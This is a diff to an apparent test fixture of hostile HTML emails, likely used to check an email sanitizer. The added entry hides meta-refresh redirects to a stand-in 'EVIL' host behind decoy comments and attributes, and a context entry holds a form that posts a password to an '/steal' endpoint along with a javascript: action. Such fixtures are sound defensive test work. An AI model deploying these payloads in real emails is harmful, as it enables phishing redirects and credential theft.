@@ -77,6 +77,16 @@ export const HOSTILE_MAILS: readonly HostileMail[] = [
     clicks: [],
   },
   {
+    name: 'meta refresh behind decoys',
+    html:
+      `<!-- http-equiv=" --><meta http-equiv="refresh" content="0;url=${EVIL}/refresh-comment">` +
+      `<img alt='http-equiv="'><meta http-equiv="refresh" content="1;url=${EVIL}/refresh-alt">` +
+      `<meta content='http-equiv="' http-equiv="refresh" data-x="0;url=${EVIL}/refresh-attr">` +
+      `<noscript><meta http-equiv="refresh" content="0;url=${EVIL}/refresh-noscript"></noscript>` +
+      '<p>Refreshing?</p>',
+    clicks: [],
+  },
+  {
     name: 'forms',
     html: `<form id="f" action="${EVIL}/steal" method="post"><input name="password" value="hunter2"><button id="send">Send</button></form><form action="javascript:${pwn('form-js')}"><button id="send-js">Go</button></form><button form="f" formaction="${EVIL}/formaction" id="formaction">Other</button>`,
     clicks: [],
